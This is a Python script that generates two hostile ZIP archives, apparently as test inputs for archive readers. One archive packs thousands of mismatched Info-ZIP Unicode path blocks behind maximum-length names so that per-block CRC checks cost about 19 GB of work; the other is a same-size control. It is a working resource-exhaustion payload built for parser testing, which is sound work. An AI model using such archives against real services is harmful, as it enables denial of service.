#!/usr/bin/env python3
"""Writes two archives of about 5 MB with 40 entries each, whose central headers carry names of
65,535 bytes and extra areas of 65,535 bytes.

Usage: make_hostile.py OUTDIR

- unicode-path-blocks.zip: each extra area is 7,281 Info-ZIP Unicode path blocks (version 1, a
  CRC that does not match), the most one area can hold. A reader that works out the name's CRC
  for every block does 65,535 bytes of CRC for each: about 19 GB in all.
- plain-same-size.zip: the same sizes, each extra area one block of an unknown kind.
"""
import struct
import sys

ENTRIES, NAME, EXTRA = 40, 65535, 65535


def header(i, extra):
    name = (b"%02d" % i) + b"n" * (NAME - 2)
    return struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 0x031E, 10, 0, 0, 0x6000, 0x5A21,
                       0, 0, 0, len(name), len(extra), 0, 0, 0, 0o100644 << 16, 0) + name + extra


def write(path, extra):
    central = b"".join(header(i, extra) for i in range(ENTRIES))
    end = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, ENTRIES, ENTRIES, len(central), 0, 0)
    with open(path, "wb") as f:
        f.write(central + end)


if __name__ == "__main__":
    out = sys.argv[1]
    unicode_block = struct.pack("<HHBI", 0x7075, 5, 1, 0)
    blocks = unicode_block * (EXTRA // len(unicode_block))
    write(f"{out}/unicode-path-blocks.zip", blocks + b"\0" * (EXTRA - len(blocks)))
    write(f"{out}/plain-same-size.zip", struct.pack("<HH", 0x5A5A, EXTRA - 4) + b"x" * (EXTRA - 4))
